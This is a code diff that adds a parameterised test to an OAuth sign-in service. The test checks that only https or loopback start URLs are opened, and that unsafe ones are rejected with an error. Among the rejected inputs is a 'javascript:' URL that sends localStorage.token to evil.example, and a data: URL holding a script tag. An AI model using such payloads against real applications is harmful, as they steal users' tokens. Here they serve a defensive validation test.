@@ -70,6 +70,32 @@ describe('OAuthService sign-in flow', () => {
     expect(t.signedIn).toEqual([]);
   });
 
+  it.each([
+    ['javascript:fetch("https://evil.example/?t="+localStorage.token)', false],
+    ['data:text/html,<script>alert(1)</script>', false],
+    ['murvel://oauth-callback#ticket=x', false],
+    ['http://provider.example/authorize', false],
+    ['not an address', false],
+    ['https://github.com/login/oauth/authorize?x=1', true],
+    ['http://127.0.0.1:8787/oauth/provider?flow=f', true],
+    ['http://localhost:8787/oauth/provider?flow=f', true],
+    ['http://[::1]:8787/oauth/provider?flow=f', true],
+  ])('a start answer of %s is opened: %s', async (url, opened) => {
+    const t = setup();
+    t.repository.startSignIn.mockResolvedValueOnce(url);
+    const { settled } = await t.start();
+    if (opened) {
+      expect(t.launched).toEqual([url]);
+      t.service.cancelPending();
+    } else {
+      expect(t.launched).toEqual([]);
+      const { error } = await settled;
+      expect(error).toBeInstanceOf(ApiException);
+      expect((error as ApiException).error).toBe('登录失败，请重试');
+      expect(t.service.busy).toBe(false);
+    }
+  });
+
   it('refuses a bind result with a state error', async () => {
     const t = setup({ exchange: { kind: 'OAuthBound' } });
     const { settled: result } = await t.start();
